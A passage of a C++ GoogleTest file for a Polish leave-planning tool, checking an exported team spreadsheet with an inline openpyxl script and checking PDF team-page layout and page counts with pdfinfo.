        "for ws in wb: print(ws.title, ws.freeze_panes)\n"
        "s = wb[\"Pracownicy\"]\n"
        "for row in s.iter_rows(min_row=1, max_row=4):\n"
        "    print([(c.value, type(c.value).__name__) for c in row])\n"
        "p = wb[\"Okresy\"]\n"
        "print([(c.value, c.number_format) for c in p[2]])\n"
        "print([c.value for c in p[3]])\n"
        "print([c.fill.fgColor.rgb if c.fill.fill_type else None for c in s[\"M\"][1:]])\n"
        "a = wb[\"Nieobecni\"]\n"
        "for row in a.iter_rows(min_row=195, max_row=198):\n"
        "    print([c.value for c in row], row[0].fill.fgColor.rgb if row[0].fill.fill_type else None,\n"
        "          row[1].fill.fgColor.rgb if row[1].fill.fill_type else None)\n"
        "print(a.max_row)\n"
        "' " + dir.File("team.xlsx") + " 2>&1");
    if (!read) GTEST_SKIP() << "python3 with openpyxl (python3-openpyxl) is not available";
    // In the sheet of days, row 1 is the header and 1 January is row 2, so 13 July, day 194, is
    // row 195, and 365 days end on row 366. Column M is the plan's state, red where it was not
    // handed in. The ids keep their zeros as texts without an apostrophe.
    EXPECT_EQ(*read,
              "['Pracownicy', 'Okresy', 'Nieobecni']\n"
              "Pracownicy A2\nOkresy A2\nNieobecni A2\n"
              "[('Identyfikator', 'str'), ('Imię', 'str'), ('Nazwisko', 'str'), ('Należny', 'str'), ('Zaległy', 'str'), "
              "('Wybrane', 'str'), ('Pozostało', 'str'), ('Ponad limit', 'str'), ('Okresy urlopu', 'str'), "
              "('Odpoczynek 14 dni', 'str'), ('Zaległy do 30.09', 'str'), ('Dni ponad 2 nieobecnych', 'str'), "
              "('Stan planu', 'str')]\n"
              "[('0042', 'str'), ('Anna', 'str'), ('Kowalska', 'str'), (26, 'int'), (4, 'int'), (11, 'int'), "
              "(19, 'int'), ('nie', 'str'), ('05.07–16.07, 22.12', 'str'), ('tak', 'str'), ('tak', 'str'), (1, 'int'), "
              "('nie oddany', 'str')]\n"
              "[('0043', 'str'), ('Łukasz', 'str'), ('Nowak; Kos', 'str'), (20, 'int'), (0, 'int'), (2, 'int'), "
              "(18, 'int'), ('nie', 'str'), ('14.07–15.07', 'str'), ('nie', 'str'), ('tak', 'str'), (1, 'int'), "
              "('oddany', 'str')]\n"
              "[('0044', 'str'), ('Zofia', 'str'), ('Żak', 'str'), (2, 'int'), (0, 'int'), (3, 'int'), "
              "(-1, 'int'), ('tak', 'str'), ('14.07, 16.07, 27.12', 'str'), ('nie', 'str'), ('tak', 'str'), (1, 'int'), "
              "('nie oddany', 'str')]\n"
              "[('0042', 'General'), ('Anna', 'General'), ('Kowalska', 'General'), "
              "(datetime.datetime(2027, 7, 5, 0, 0), 'dd.mm.yyyy'), (datetime.datetime(2027, 7, 16, 0, 0), 'dd.mm.yyyy'), "
              "(12, 'General'), (10, 'General')]\n"
              // 22.12.2027, a Wednesday, one day either way.
              "['0042', 'Anna', 'Kowalska', datetime.datetime(2027, 12, 22, 0, 0), datetime.datetime(2027, 12, 22, 0, 0), 1, 1]\n"
              "['FFFF0000', None, 'FFFF0000']\n"
              "[datetime.datetime(2027, 7, 13, 0, 0), 1] None None\n"
              "[datetime.datetime(2027, 7, 14, 0, 0), 3] FFFF0000 FFFF0000\n"
              "[datetime.datetime(2027, 7, 15, 0, 0), 2] None None\n"
              "[datetime.datetime(2027, 7, 16, 0, 0), 2] None None\n"
              "366\n");
}

// The team pages fit the staff: the rows fill the page's height, the figures
// stay at 7 points or more, and a staff too large for one page continues on
// the next; a small team's rows do not grow without end.
TEST(TeamPages, RowsFillThePageAndFiguresStayLegible)
{
    // Up to 44 employees fit on one page. 45 need two, shared evenly as 23 and 22 rather than 44
    // and 1, and 120 make three pages of 40.
    const struct {
        int employees;
        int slices;
        int rowsPerPage;
    } cases[] = {{3, 1, 3}, {30, 1, 30}, {44, 1, 44}, {45, 2, 23}, {120, 3, 40}};
    constexpr double BodyMm = 150;  // the least the header, the footer and the margins leave
    for (const auto& c : cases) {
        TTeamYear team;
        team.Year = 2027;
        // The plans are empty, so the layout can depend on nothing but their number.
        team.Plans.resize(std::size_t(c.employees));
        const TYearPage::TTeamLayout layout = TYearPage::TeamLayout(team);
        EXPECT_EQ(layout.Slices, c.slices) << c.employees;
        EXPECT_EQ(layout.RowsPerPage, c.rowsPerPage) << c.employees;
        EXPECT_EQ(TYearPage::TeamPageCount(team), 4 * c.slices) << c.employees;
        EXPECT_GE(layout.FigurePt, 7.0) << c.employees;
        // The upper limit is what keeps three employees from filling the page: with the extra row
        // that is at most 4 * 7 = 28 mm.
        EXPECT_LE(layout.RowHeightMm, 7.0) << c.employees;
        if (c.employees >= 30) {
            // One row is added to those of the employees. For 30 employees, 31 rows have to fill
            // 150 mm, so a row must be at least 4.84 mm high.
            EXPECT_GE(layout.RowHeightMm * (c.rowsPerPage + 1), BodyMm) << c.employees;
        }
    }

    // 120 employees drawn: three pages per quarter.
    TTeamYear team;
    team.Year = 2027;
    team.Plans.resize(120);
    const TOffscreenPageDrawer drawer;
    TempDir dir;
    // The unnamed stream is closed at the end of this statement, so the file is complete before
    // pdfinfo reads it.
    std::ofstream(dir.File("team.pdf"), std::ios::binary) << drawer.Team(team, "pdf");
    const auto info = Output("pdfinfo " + dir.File("team.pdf"));
    if (!info) GTEST_SKIP() << "pdfinfo (poppler-utils) is not available";
    // Three slices for each of the four quarters make 12, the count that TeamPageCount() gave for
    // 120 employees above.
    EXPECT_NE(info->find("Pages:           12\n"), std::string::npos) << *info;
}
